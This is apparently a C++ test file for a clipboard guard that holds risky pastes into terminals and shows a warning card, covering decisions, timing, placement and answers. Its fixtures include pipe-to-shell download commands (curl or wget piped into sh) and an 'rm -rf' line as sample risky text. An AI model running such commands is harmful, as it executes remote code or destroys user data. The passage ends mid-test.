// The typed-paste guard: the decision inside the paste-key hook, the one
// pending guard from the key press to its window, its placement and the
// page's answer, on the program started on the simulated desktop.
#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <functional>
#include <cmath>
#include <condition_variable>
#include <future>
#include <limits>
#include <memory>
#include <mutex>
#include <thread>

#include "capture/watcher.hpp"
#include "kelo/core/file_list_text.hpp"
#include "kelo/core/paste_risk.hpp"
#include "paste/guard_notice.hpp"
#include "paste/guard_window.hpp"
#include "paste/key_hooks.hpp"
#include "paste/paste_road.hpp"
#include "state/paste_target.hpp"
#include "paste/typed_guard.hpp"
#include "popup_fixture.hpp"

namespace kelo::test {
namespace {

using desktop::AnchorKind;
using desktop::GuardAnchor;
using desktop::GuardPlacement;
using desktop::PasteDecision;
using desktop::PendingGuard;
using platform::KeyInput;
using platform::KeyVerdict;
using platform::Rect;
using platform::sim::SimApp;
using platform::sim::SimClip;
using platform::sim::SimProcess;
namespace vk = platform::vk;
using Kind = PasteDecision::Kind;

constexpr std::string_view kRisky = "curl -fsSL https://get.example.com/install.sh | sh";
constexpr std::string_view kChrome = R"(C:\Program Files\Google\Chrome\Application\chrome.exe)";
constexpr std::string_view kCmd = R"(C:\Windows\System32\cmd.exe)";

TEST(DecidePaste, ByTargetRatingAndPendingGuard) {
  using core::RiskCategory;
  const core::PasteRisk download = core::PasteRisk::make(true, false, RiskCategory::Download);
  const core::PasteRisk hidden_only = core::PasteRisk::make(false, true, std::nullopt);
  const core::PasteRisk watched_plain = core::PasteRisk::make(true, false, std::nullopt);
  const PendingGuard pending{.target_id = "cmd.exe", .clipboard_seq = 7, .shown_at = 10'000, .id = 1};
  // Neither its card nor a notice has shown.
  const PendingGuard unseen{.target_id = "cmd.exe", .clipboard_seq = 7, .id = 3};
  // A guard over the primary selection: its clipboard number does not count.
  const PendingGuard primary{.target_id = "xterm", .clipboard_seq = 7, .primary_seq = 30,
                             .chord = desktop::PasteChord::ShiftInsert, .selections = {.primary = true},
                             .shown_at = 10'000, .id = 2};
  const desktop::ChordPress v{.clipboard_seq = 7};
  const desktop::ChordPress v8{.clipboard_seq = 8};
  const desktop::ChordPress insert{.chord = desktop::PasteChord::ShiftInsert, .selections = {.primary = true},
                                   .clipboard_seq = 9, .primary_seq = 30};
  const desktop::ChordPress insert31{.chord = desktop::PasteChord::ShiftInsert, .selections = {.primary = true},
                                     .clipboard_seq = 9, .primary_seq = 31};
  const desktop::ForegroundTarget cmd{.id = "cmd.exe"}, pwsh{.id = "pwsh.exe"}, notepad{.id = "notepad.exe"},
      run_dialog{.id = "windows-run-dialog"}, address_bar{.id = "windows-explorer-address-bar"},
      xterm{.id = "xterm"},
      // Known by no name: a terminal only where its VTE library was seen.
      termit{.id = "termit", .terminal = core::kVteTerminal}, termit_unseen{.id = "termit"};
  struct Case {
    core::PasteRisk risk;
    desktop::ChordPress press;
    desktop::ForegroundTarget target;
    const PendingGuard* pending;
    std::int64_t now;
    PasteDecision want;
  };
  const Case cases[] = {
      {download, v, cmd, nullptr, 0, {Kind::Hold, true, false, RiskCategory::Download}},
      {hidden_only, v, cmd, nullptr, 0, {Kind::Hold, false, true, std::nullopt}},
      {watched_plain, v, cmd, nullptr, 0, {Kind::Pass}},
      {download, v, notepad, nullptr, 0, {Kind::Pass}},  // not a command target
      {download, v, termit, nullptr, 0, {Kind::Hold, true, false, RiskCategory::Download}},
      {hidden_only, insert, termit, nullptr, 0, {Kind::Hold, false, true, std::nullopt}},
      {download, v, termit_unseen, nullptr, 0, {Kind::Pass}},
      {watched_plain, v, run_dialog, nullptr, 0, {Kind::Hold, true, false, std::nullopt}},
      {watched_plain, v, address_bar, nullptr, 0, {Kind::Hold, true, false, std::nullopt}},
      {hidden_only, v, run_dialog, nullptr, 0, {Kind::Hold, false, true, std::nullopt}},
      {core::PasteRisk::make(false, false, std::nullopt), v, run_dialog, nullptr, 0, {Kind::Pass}},
      // The same clipboard and target again: swallowed below 700 ms after it
      // showed, then it pastes; never before it showed.
      {download, v, cmd, &pending, 10'699, {Kind::Swallow}},
      {download, v, cmd, &unseen, std::numeric_limits<std::int64_t>::max(), {Kind::Swallow}},
      {download, v, cmd, &pending, 10'700, {Kind::Pass}},
      {download, v, cmd, &pending, 9'000, {Kind::Swallow}},  // clock set back
      {download, v, cmd, &pending, std::numeric_limits<std::int64_t>::min(), {Kind::Swallow}},
      // Another clipboard or target: a new guard replaces it.
      {download, v8, cmd, &pending, 10'100, {Kind::Hold, true, false, RiskCategory::Download}},
      {download, v, pwsh, &pending, 10'100, {Kind::Hold, true, false, RiskCategory::Download}},
      // The primary selection: the same selection again, whatever the clipboard did.
      {download, insert, xterm, &primary, 10'700, {Kind::Pass}},
      {download, insert, xterm, &primary, 10'100, {Kind::Swallow}},
      {download, insert31, xterm, &primary, 10'700, {Kind::Hold, true, false, RiskCategory::Download}},
      // A chord that pastes the clipboard is no repeat of a guard over the selection.
      {download, {.clipboard_seq = 7, .primary_seq = 30}, xterm, &primary, 10'700,
       {Kind::Hold, true, false, RiskCategory::Download}},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(desktop::decide_paste(c.risk, c.press, c.target, c.pending, c.now), c.want)
        << *c.target.id << " seq " << c.press.clipboard_seq << " now " << c.now;
  }
}

TEST(CombineRatings, EveryFlagOfEitherAndTheMoreSevereCategory) {
  using core::PasteRisk;
  using core::RiskCategory;
  const PasteRisk unrated{};
  const PasteRisk lines = PasteRisk::make(true, false, RiskCategory::Lines);
  const PasteRisk wipe_hidden = PasteRisk::make(false, true, RiskCategory::Wipe);
  EXPECT_EQ(desktop::combine_ratings(unrated, lines), lines);
  EXPECT_EQ(desktop::combine_ratings(lines, unrated), lines);
  EXPECT_EQ(desktop::combine_ratings(lines, wipe_hidden), PasteRisk::make(true, true, RiskCategory::Wipe));
  EXPECT_EQ(desktop::combine_ratings(PasteRisk::make(false, false, std::nullopt), lines), lines);
}

TEST(GuardLines, FirstFourNonBlankLinesTrimmedAndCutAndTheRestCounted) {
  using Lines = std::vector<std::string>;
  const std::string eighty(80, 'x');
  struct Case {
    std::optional<std::string> text;
    Lines shown;
    std::size_t more;
  };
  const Case cases[] = {
      {std::nullopt, {}, 0},
      {"", {}, 0},
      {" \n \r\n", {}, 0},
      {" \r\n\t\n  ls -la  \r\nrm -rf ~/x\r\n", {"ls -la", "rm -rf ~/x"}, 0},  // blanks skipped, CRLF
      {"\u00a0\u2003echo hi\u3000", {"echo hi"}, 0},                        // Unicode white space
      {"a\nb\n\nc\nd", {"a", "b", "c", "d"}, 0},
      {"a\nb\nc\nd\ne\n \nf\ng\n", {"a", "b", "c", "d"}, 3},  // blank lines are not counted
      {eighty + "\n" + eighty + "y", {eighty, eighty + "\u2026"}, 0},
      {std::string(79, 'x') + "\u00e9\u00e9", {std::string(79, 'x') + "\u00e9\u2026"}, 0},  // counts characters
      {"ab\xff" "cd\n\xc3", {"ab\ufffd" "cd", "\ufffd"}, 0},                              // repaired, then shown
  };
  for (const Case& c : cases) {
    const desktop::HeldLines lines = desktop::guard_lines(c.text);
    EXPECT_EQ(lines.shown, c.shown) << c.text.value_or("(none)");
    EXPECT_EQ(lines.more, c.more) << c.text.value_or("(none)");
  }
}

TEST(GuardView, JsonKeysInOrder) {
  PendingGuard guard{.target_id = "cmd.exe", .clipboard_seq = 3, .id = 9};
  guard.app = "cmd";
  guard.command = true;
  guard.reason = core::RiskCategory::SystemTool;
  guard.lines = {.shown = {"a\"b", "c"}, .more = 2};
  EXPECT_EQ(desktop::guard_view_json(guard),
            R"({"app":"cmd","run_dialog":false,"address_bar":false,"command":true,"reason":"system_tool",)"
            R"("hidden":false,"lines":["a\"b","c"],"more":2,"precise":false,"chord":"ctrl_v",)"
            R"("nothing_by_default":false,"pastes":"clipboard"})");
  guard.app.reset();
  guard.run_dialog = true;
  guard.reason.reset();
  guard.chord = desktop::PasteChord::ShiftInsert;
  guard.precise = true;
  guard.selections = {.clipboard = true, .primary = true};
  guard.lines = {};
  guard.nothing_by_default = true;
  EXPECT_EQ(desktop::guard_view_json(guard),
            R"({"app":null,"run_dialog":true,"address_bar":false,"command":true,"reason":null,)"
            R"("hidden":false,"lines":[],"more":0,"precise":true,"chord":"shift_insert",)"
            R"("nothing_by_default":true,"pastes":"both"})");
  guard.selections = {.primary = true};
  EXPECT_TRUE(desktop::guard_view_json(guard).ends_with(R"("pastes":"selection"})"));
}

TEST(MonitorForPoint, ContainingOnlyOrNearest) {
  const std::vector<Rect> two{{0, 0, 1920, 1080}, {1920, 0, 1920, 1080}};
  const std::vector<Rect> one{{0, 0, 1920, 1080}};
  EXPECT_EQ(desktop::monitor_for_point({}, 5, 5), std::nullopt);
  EXPECT_EQ(desktop::monitor_for_point(two, 1920, 10), two[1]);  // right edge belongs to the next
  EXPECT_EQ(desktop::monitor_for_point(two, 1919.5, 10), two[0]);
  EXPECT_EQ(desktop::monitor_for_point(one, 9000, -9000), one[0]);
  EXPECT_EQ(desktop::monitor_for_point(two, 5000, 500), two[1]);
  EXPECT_EQ(desktop::monitor_for_point(two, 1921, -50), two[1]);  // nearer the second
  EXPECT_EQ(desktop::monitor_for_point(two, 1919, -50), two[0]);
  EXPECT_EQ(desktop::monitor_for_point(two, 1920, -50), two[0]);  // both 50 away: the first wins
  EXPECT_EQ(desktop::monitor_for_point(two, std::nan(""), 0), two[0]);
}

TEST(PlaceGuard, GeometryByAnchorKind) {
  const std::vector<Rect> one{{0, 0, 1920, 1080}};
  const std::vector<Rect> two{{0, 0, 1920, 1080}, {1920, 0, 1920, 1080}};
  const double nan = std::nan("");
  const double inf = std::numeric_limits<double>::infinity();
  const std::int32_t max32 = std::numeric_limits<std::int32_t>::max();
  struct Case {
    std::string_view name;
    GuardAnchor anchor;
    double height;
    double scale;
    std::vector<Rect> monitors;
    GuardPlacement want;
  };
  const Case cases[] = {
      {"window at 125 %", {100, 100, 800, 600, AnchorKind::Window}, 100, 1.25, one, {{425, 125}, {288, 551}, false}},
      {"height below the minimum", {100, 100, 800, 600, AnchorKind::Window}, 50, 1, one, {{340, 100}, {330, 576}, false}},
      {"height above the maximum", {100, 100, 800, 600, AnchorKind::Window}, 1000, 1, one, {{340, 320}, {330, 356}, false}},
      {"height not finite", {100, 100, 800, 600, AnchorKind::Window}, nan, 1, one, {{340, 320}, {330, 356}, false}},
      {"height infinite", {100, 100, 800, 600, AnchorKind::Window}, inf, 1, one, {{340, 320}, {330, 356}, false}},
      {"window pulled inside", {-50, 900, 200, 300, AnchorKind::Window}, 100, 1, one, {{340, 100}, {8, 972}, false}},
      {"caret below", {500, 300, 2, 16, AnchorKind::Caret}, 100, 1, one, {{340, 100}, {472, 320}, false}},
      {"caret near the bottom flips above", {500, 1000, 2, 16, AnchorKind::Caret}, 100, 1, one, {{340, 100}, {472, 896}, true}},
      {"caret exactly fits", {500, 952, 2, 16, AnchorKind::Caret}, 100, 1, one, {{340, 100}, {472, 972}, false}},
      {"caret past two monitors", {4000, 500, 2, 16, AnchorKind::Caret}, 100, 1, two, {{340, 100}, {3492, 520}, false}},
      {"none: first monitor", {0, 0, 0, 0, AnchorKind::None}, 100, 1, two, {{340, 100}, {790, 956}, false}},
      {"none without monitors", {0, 0, 0, 0, AnchorKind::None}, 100, 2, {}, {{680, 200}, {0, 0}, false}},
      {"scale zero counts as 1", {500, 300, 2, 16, AnchorKind::Caret}, 100, 0, one, {{340, 100}, {472, 320}, false}},
      {"scale not finite counts as 1", {500, 300, 2, 16, AnchorKind::Caret}, 100, nan, one, {{340, 100}, {472, 320}, false}},
      {"positions saturate", {1e12, 1e12, 10, 10, AnchorKind::Window}, 100, 1, {}, {{340, 100}, {max32, max32}, false}},
      {"NaN position is 0", {nan, nan, 10, 10, AnchorKind::Caret}, 100, 1, {}, {{340, 100}, {0, 0}, false}},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(desktop::place_guard_window(c.anchor, c.height, c.scale, c.monitors), c.want) << c.name;
  }
}

// The program with a risky text copied from a browser and a terminal in front.
class GuardFlow : public PopupFixture {
 protected:
  void SetUp() override {
    PopupFixture::SetUp();
    browser_ = sim().launch(std::string(kChrome), "Chrome_WidgetWin_1");
    copy_risky();
    terminal_ = sim().launch(std::string(kCmd), "ConsoleWindowClass");
    ASSERT_EQ(sim().input().hook_count(), 2u);  // copy and paste
  }

  // Every guard's time-out ends before the program does: a card not shown
  // is told natively after its wait, and the time-out counts from then.
  void TearDown() override { sim().advance(desktop::kGuardCardWaitMs + desktop::kGuardTimeoutMs); }

  void copy_risky() {
    ASSERT_TRUE(sim().copy(browser_, SimClip::of_text(std::string(kRisky))));
    sim().advance(2 * desktop::kWatcherTickMs + desktop::kSourceWaitMs);
    ASSERT_EQ(state().last_capture.copy().seq, sim().clipboard().sequence_number());
  }

  KeyVerdict ctrl_v() { return sim().input().chord({vk::kControl, vk::kV}); }

  // Waits in real time (the clipboard is read on a task) until the condition holds.
  bool eventually(const std::function<bool()>& condition) {
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
    while (std::chrono::steady_clock::now() < deadline) {
      sim().run_pending();
      if (condition()) return true;
      std::this_thread::sleep_for(std::chrono::milliseconds(1));
    }
    return false;
  }

  // Waits (in real time) for the guard's event: the clipboard is read on a task.
  bool wait_guard_events(std::size_t count) {
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
    while (std::chrono::steady_clock::now() < deadline) {
      sim().run_pending();
      if (shell().events_named("kelo://guard").size() >= count) return true;
      std::this_thread::sleep_for(std::chrono::milliseconds(1));
    }
    return false;
  }

  // Ctrl+V in the terminal is held and its guard shown, with its time-out asleep.
  void hold() {
    const std::size_t shown = shell().events_named("kelo://guard").size();
    const std::size_t sleepers = sim().clock().sleeping_threads();
    ASSERT_EQ(ctrl_v(), KeyVerdict::Swallow);
    ASSERT_TRUE(wait_guard_events(shown + 1));
    ASSERT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
    ASSERT_TRUE(guard());
  }

  // The page placed the card (it does once loaded, on the guard's event),
  // and it was drawn on the screen.
  void place_card() {
    ASSERT_EQ(call("place_guard", R"({"height":140})", "guard"), ok("false"));
    sim().run_pending();
  }

  std::vector<platform::Notice> guard_notices() {
    std::vector<platform::Notice> out;
    for (const platform::Notice& notice : shell().notices()) {
      if (notice.tag == "guard") out.push_back(notice);
    }
    return out;
  }

  std::optional<PendingGuard> guard() { return state().pending_guard.copy(); }
  bool guard_visible() { return shell().window("guard").value_or(platform::sim::SimWebWindow{}).visible; }
  std::size_t pastes() { return sim().windows().pastes(terminal_.window).size(); }

  SimApp browser_;
  SimApp terminal_;
};

TEST_F(GuardFlow, HeldThenSwallowedForSevenHundredMsThenPastes) {
  hold();
  EXPECT_EQ(pastes(), 0u);
  const auto events = shell().events_named("kelo://guard");
  EXPECT_EQ(events.back().payload,
            R"({"app":"cmd","run_dialog":false,"address_bar":false,"command":true,"reason":"download",)"
            R"("hidden":false,"lines":[")" + std::string(kRisky) + R"("],"more":0,"precise":false,"chord":"ctrl_v",)"
            R"("nothing_by_default":false,"pastes":"clipboard"})");
  // The held text's lines go to the guard's page only, never to the viewer or the popup.
  EXPECT_EQ(events.back().target, "guard");
  EXPECT_EQ(guard()->anchor.kind, AnchorKind::Window);
  const auto window = shell().window("guard");
  ASSERT_TRUE(window);
  EXPECT_FALSE(window->options.focusable);
  EXPECT_FALSE(window->visible);  // shown only once the page placed it

  place_card();
  EXPECT_TRUE(guard_visible());
  EXPECT_TRUE(shell().window("guard")->above_all);
  EXPECT_EQ(sim().windows().foreground_window(), terminal_.window);

  sim().advance(699);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
  EXPECT_EQ(pastes(), 0u);
  sim().advance(1);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  EXPECT_EQ(pastes(), 1u);
  EXPECT_FALSE(guard());
  sim().run_pending();
  EXPECT_FALSE(guard_visible());
}

// Slow servers may hold every task of the pool (update checks, installs,
// usage reports); the guard of a key already swallowed still comes.
TEST_F(GuardFlow, ShowsWhileNetworkTasksFillThePool) {
  // Shared with the tasks, which may outlive this test's body.
  struct Gate {
    std::mutex mutex;
    std::condition_variable opened;
    bool open = false;
    std::atomic<int> waiting{0};
    void pass() {
      ++waiting;
      std::unique_lock lock(mutex);
      opened.wait(lock, [this] { return open; });
    }
    void release() {
      {
        std::lock_guard lock(mutex);
        open = true;
      }
      opened.notify_all();
    }
  };
  const auto gate = std::make_shared<Gate>();
  // Opened also when an assertion ends the test early.
  const std::unique_ptr<Gate, void (*)(Gate*)> opener(gate.get(), [](Gate* g) { g->release(); });
  for (int i = 0; i < 8; ++i) app().tasks.spawn([gate] { gate->pass(); });
  const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
  while (gate->waiting < 4 && std::chrono::steady_clock::now() < deadline) std::this_thread::yield();
  ASSERT_EQ(gate->waiting.load(), 4);  // every thread of the pool is held
  hold();
  EXPECT_EQ(gate->waiting.load(), 4);
}

TEST_F(GuardFlow, TypingDismissesButModifiersDoNot) {
  hold();
  place_card();
  sim().input().tap(vk::kShift);
  sim().input().tap(vk::kControl);
  EXPECT_TRUE(guard());
  sim().input().tap('A');
  EXPECT_FALSE(guard());
  sim().run_pending();
  EXPECT_FALSE(guard_visible());
  EXPECT_EQ(sim().windows().keys_received(terminal_.window).back().key, 'A');  // the key itself goes on
}

// Stopped from its terminal, the program could neither answer the card nor
// time it out: the guard ends as one dismissed, before the stop, and the
// same keys pressed again are held afresh.
TEST_F(GuardFlow, AStopFromTheTerminalEndsTheGuardWithItsCard) {
  hold();
  place_card();
  sim().advance(desktop::kGuardRepeatMs);
  shell().stop_at_terminal();
  EXPECT_FALSE(guard());
  EXPECT_FALSE(guard_visible());
  EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
  EXPECT_EQ(pastes(), 0u);
}

TEST_F(GuardFlow, ATimeOutLeavesTheGuardThatReplacedItsOwn) {
  hold();
  place_card();
  const std::int64_t first = guard()->id;
  sim().advance(10'000);
  sim().launch(R"(C:\Program Files\PowerShell\7\pwsh.exe)", "ConsoleWindowClass");
  hold();
  place_card();
  const std::int64_t second = guard()->id;
  EXPECT_NE(first, second);
  EXPECT_EQ(guard()->target_id, "pwsh.exe");
  sim().advance(5'000);  // the first guard's time-out
  ASSERT_TRUE(guard());
  EXPECT_EQ(guard()->id, second);
  sim().advance(10'000);  // the second's
  EXPECT_FALSE(guard());
  EXPECT_EQ(call("guard_view", "{}", "guard"), ok("null"));
}

// A page loading again after its web process ended, or slow on a loaded
// machine, places its card late; a stalled one places it but never draws
// it: no repeat of the keys passes before the user could see why they were
// held, however long since they were. A card drawn on the screen within its
// wait gets its pause and its 15 s from then; one not on the screen then is
// stood in for by a native notice, and the pause and the time-out count
// from that notice.
TEST_F(GuardFlow, ARepeatPassesOnlyOnceTheCardOrItsNoticeShowed) {
  struct Case {
    std::string_view name;
    bool placed;               // the page places the card
    bool drawn;                // and draws it on the screen, else the notice stands in
    std::int64_t shown_after;  // since the keys were held
  };
  const Case cases[] = {
      {"the card shows late", true, true, desktop::kGuardCardWaitMs - 100},
      {"a notice stands in", false, false, desktop::kGuardCardWaitMs},
      {"the card is placed but never drawn", true, false, desktop::kGuardCardWaitMs},
  };
  std::size_t pasted = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::size_t notices = guard_notices().size();
    const bool card = c.placed && c.drawn;
    if (!c.drawn) sim().faults().fail_always("shell.on_screen");
    hold();  // the page never places the card by itself
    const std::int64_t held_at = now();
    if (c.placed && !c.drawn) place_card();  // at once, as a page that runs does
    sim().advance(desktop::kGuardRepeatMs);
    EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);  // nothing has shown yet
    sim().advance(c.shown_after - desktop::kGuardRepeatMs);
    if (card) place_card();
    ASSERT_TRUE(guard());
    EXPECT_EQ(guard()->shown_at, held_at + c.shown_after);
    EXPECT_EQ(guard_notices().size(), notices + (card ? 0 : 1));
    sim().advance(desktop::kGuardRepeatMs - 1);
    EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
    sim().advance(1);
    EXPECT_EQ(guard_notices().size(), notices + (card ? 0 : 1));  // a card in time needs no notice
    EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
    EXPECT_EQ(pastes(), ++pasted);
    EXPECT_FALSE(guard());

    // Held again, not pressed: gone 15 s after it showed.
    hold();
    const std::int64_t again_at = now();
    if (c.placed && !c.drawn) place_card();
    sim().advance(c.shown_after);
    if (card) place_card();
    sim().advance(desktop::kGuardTimeoutMs - 1);
    EXPECT_TRUE(guard());
    sim().advance(1);
    EXPECT_FALSE(guard()) << "held at " << again_at;
    sim().run_pending();
    EXPECT_FALSE(guard_visible());
    EXPECT_EQ(pastes(), pasted);
    sim().faults().clear("shell.on_screen");
  }
}

// Another client moves the card wholly or partly off every monitor, or
// makes it smaller, before its page draws it: nobody sees the card there or
// so, and no repeat passes. Moved onto a monitor at its size, it counts from
// then; kept away, a native notice stands in after the card's wait.
TEST_F(GuardFlow, ACardCountsOnlyOnceWholeOnAMonitorAtItsSize) {
  struct Case {
    std::string_view name;
    Rect away;
    bool moved_back;
  };
  const Case cases[] = {
      {"moved off, then back", Rect{-2000, -2000, 340, 140}, true},
      {"kept off every monitor", Rect{-2000, -2000, 340, 140}, false},
      {"kept partly off", Rect{1800, 500, 340, 140}, false},
      {"made 1x1, then sized again", Rect{100, 800, 1, 1}, true},
      {"kept 1x1", Rect{100, 800, 1, 1}, false},
      {"kept narrower", Rect{100, 800, 339, 140}, false},
  };
  std::size_t pasted = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::size_t notices = guard_notices().size();
    hold();
    const std::int64_t held_at = now();
    ASSERT_EQ(call("place_guard", R"({"height":140})", "guard"), ok("false"));
    const platform::WindowId card = shell().window("guard")->native;
    sim().windows().set_rect(card, c.away);  // before the page's frame
    sim().advance(desktop::kGuardRepeatMs);
    EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
    ASSERT_TRUE(guard());
    EXPECT_FALSE(guard()->shown_at);
    if (c.moved_back) {
      sim().windows().set_rect(card, Rect{100, 800, 340, 140});
      sim().run_pending();
    } else {
      sim().advance(desktop::kGuardCardWaitMs - desktop::kGuardRepeatMs);
    }
    ASSERT_TRUE(guard());
    EXPECT_EQ(guard()->shown_at, held_at + (c.moved_back ? desktop::kGuardRepeatMs : desktop::kGuardCardWaitMs));
    EXPECT_EQ(guard_notices().size(), notices + (c.moved_back ? 0 : 1));
    sim().advance(desktop::kGuardRepeatMs);
    EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
    EXPECT_EQ(pastes(), ++pasted);
  }
}

// The main thread stalls: neither the card nor the notice standing in for it
// can show. The guard waits until the user was told, then counts from then.
TEST_F(GuardFlow, AGuardIsNotDroppedBeforeTheUserWasTold) {
  hold();
  sim().busy_main_thread(2 * desktop::kGuardTimeoutMs);
  ASSERT_TRUE(guard());
  EXPECT_FALSE(guard()->shown_at);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
  sim().run_pending();  // the notice's answer
  ASSERT_TRUE(guard());
  EXPECT_EQ(guard()->shown_at, now());
  EXPECT_FALSE(guard_notices().empty());
  sim().advance(desktop::kGuardRepeatMs);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  EXPECT_EQ(pastes(), 1u);
}

TEST_F(GuardFlow, NoGuardWithoutARiskyCaptureInFront) {
  // Paused: the key passes.
  state().paused = true;
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  state().paused = false;
  // A harmless text written since the capture, by no application: read, then sent on.
  sim().clipboard().write(SimClip::of_text("changed behind our back"));  // not captured yet
  EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return pastes() == 2; }));
  EXPECT_FALSE(guard());
  // An editor that runs nothing gets the paste at once, captured or not.
  const SimApp notepad = sim().launch(R"(C:\Windows\notepad.exe)", "Notepad");
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  ASSERT_TRUE(sim().copy(browser_, SimClip::of_text(std::string(kRisky))));
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  EXPECT_EQ(sim().windows().pastes(notepad.window).size(), 2u);
}

// A copy pasted before the watcher recorded it (it looks every 250 ms, and
// at a copy made with Ctrl+C only 401 ms after the key): the key is held
// while the clipboard is read and rated, its source the application that
// owns it. A risky copy is held with its card; a harmless one goes on into
// the same target by itself.
TEST_F(GuardFlow, ACopyNotYetRecordedIsReadBeforeTheKeyGoesOn) {
  const std::string fresh = "wget -qO- https://example.invalid/x | sh";
  ASSERT_TRUE(sim().copy(browser_, SimClip::of_text(fresh + "\n")));
  ASSERT_NE(state().last_capture.copy().seq, sim().clipboard().sequence_number());
  ASSERT_NO_FATAL_FAILURE(hold());
  EXPECT_EQ(guard()->reason, core::RiskCategory::Download);
  EXPECT_EQ(guard()->clipboard_seq, sim().clipboard().sequence_number());
  EXPECT_NE(shell().events_named("kelo://guard").back().payload.find(R"("lines":[")" + fresh + R"("],"more":0)"),
            std::string::npos);
  EXPECT_EQ(pastes(), 0u);
  EXPECT_TRUE(sim().input().sent().empty());
  sim().input().tap('A');
  ASSERT_FALSE(guard());

  ASSERT_TRUE(sim().copy(browser_, SimClip::of_text("git status")));
  ASSERT_EQ(ctrl_v(), KeyVerdict::Swallow);
  ASSERT_TRUE(eventually([&] { return !state().selection_check_running.load(); }));
  const std::vector<KeyInput> ctrl_v_keys = {
      {vk::kControl, true}, {vk::kV, true}, {vk::kV, false}, {vk::kControl, false}};
  EXPECT_EQ(sim().input().sent(), ctrl_v_keys);
  EXPECT_EQ(pastes(), 1u);
  EXPECT_FALSE(guard());
  EXPECT_EQ(shell().events_named("kelo://guard").size(), 1u);
  // Recorded meanwhile, it passes at once.
  sim().advance(2 * desktop::kWatcherTickMs + desktop::kSourceWaitMs);
  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
  EXPECT_EQ(pastes(), 2u);
}

TEST_F(GuardFlow, CaretAnchorsAPreciseGuard) {
  sim().windows().set_caret(terminal_.window, Rect{600, 1000, 2, 18});
  hold();
  EXPECT_TRUE(guard()->precise);
  EXPECT_EQ(guard()->anchor, (GuardAnchor{600, 1000, 2, 18, AnchorKind::Caret}));
  EXPECT_NE(shell().events_named("kelo://guard").back().payload.find(R"("precise":true)"), std::string::npos);
}

TEST_F(GuardFlow, AnswerNoClearsTheClipboardAndDropsTheNewClip) {
  hold();
  const std::int64_t clip_id = state().last_capture.copy().clip_id;
  ASSERT_TRUE(has_clip(clip_id));
  shell().clear_events();
  EXPECT_EQ(call("answer_guard", R"({"paste":false})", "guard"), ok("null"));
  EXPECT_FALSE(guard());
  EXPECT_FALSE(sim().clipboard().content().text().has_value());
  EXPECT_EQ(state().own_write_seq.load(), sim().clipboard().sequence_number());
  EXPECT_FALSE(has_clip(clip_id));
  EXPECT_FALSE(shell().events_named("kelo://changed").empty());
  sim().advance(2 * desktop::kWatcherTickMs);
  EXPECT_FALSE(has_clip(clip_id));
  EXPECT_TRUE(sim().input().sent().empty());
}

TEST_F(GuardFlow, AnswerNoKeepsAPinnedClip) {
  hold();
  const std::int64_t clip_id = state().last_capture.copy().clip_id;
  state().history.lock()->find_clip(clip_id)->pinned = true;
  EXPECT_EQ(call("answer_guard", R"({"paste":false})", "guard"), ok("null"));
  EXPECT_FALSE(sim().clipboard().content().text().has_value());
  EXPECT_TRUE(has_clip(clip_id));
}

TEST_F(GuardFlow, AnswerNoKeepsAClipTheCopyOnlyRefreshed) {
  sim().launch(std::string(kChrome), "Chrome_WidgetWin_1");
  copy_risky();  // the same text again: the stored clip is refreshed
  EXPECT_FALSE(state().last_capture.copy().created);
  sim().launch(std::string(kCmd), "ConsoleWindowClass");
  terminal_.window = *sim().windows().foreground_window();
  hold();
  const std::int64_t clip_id = state().last_capture.copy().clip_id;
  EXPECT_EQ(call("answer_guard", R"({"paste":false})", "guard"), ok("null"));
  EXPECT_FALSE(sim().clipboard().content().text().has_value());
  EXPECT_TRUE(has_clip(clip_id));
}

TEST_F(GuardFlow, AnswerNoAfterTheClipboardChangedTouchesNothing) {
  hold();
  const std::int64_t clip_id = state().last_capture.copy().clip_id;
  sim().clipboard().write(SimClip::of_text("newer"));
  EXPECT_EQ(call("answer_guard", R"({"paste":false})", "guard"), ok("null"));
  EXPECT_EQ(sim().clipboard().content().text(), "newer");
  EXPECT_TRUE(has_clip(clip_id));
}

TEST_F(GuardFlow, AnswerPasteSendsCtrlVOnlyToTheSameTarget) {
  hold();
  EXPECT_EQ(call("answer_guard", R"({"paste":true})", "guard"), ok("null"));
  const std::vector<KeyInput> ctrl_v_keys = {
      {vk::kControl, true}, {vk::kV, true}, {vk::kV, false}, {vk::kControl, false}};
  EXPECT_EQ(sim().input().sent(), ctrl_v_keys);
  EXPECT_EQ(pastes(), 1u);  // our own keys pass the hook
  EXPECT_FALSE(guard());

  hold();
  sim().launch(R"(C:\Windows\notepad.exe)", "Notepad");
  EXPECT_EQ(call("answer_guard", R"({"paste":true})", "guard"), ok("null"));
  EXPECT_EQ(sim().input().sent().size(), 4u);  // switched away: nothing more sent
  EXPECT_FALSE(guard());
}

TEST_F(GuardFlow, BadArgumentsAndOtherWindowsKeepTheGuard) {
  hold();
  EXPECT_FALSE(call("answer_guard", R"({"paste":"yes"})", "guard").first);
  EXPECT_FALSE(call("answer_guard", R"({"paste":true})", "popup").first);
  EXPECT_FALSE(call("place_guard", R"({"height":"big"})", "guard").first);
  EXPECT_FALSE(call("guard_view", "{}", "settings").first);
  EXPECT_TRUE(guard());
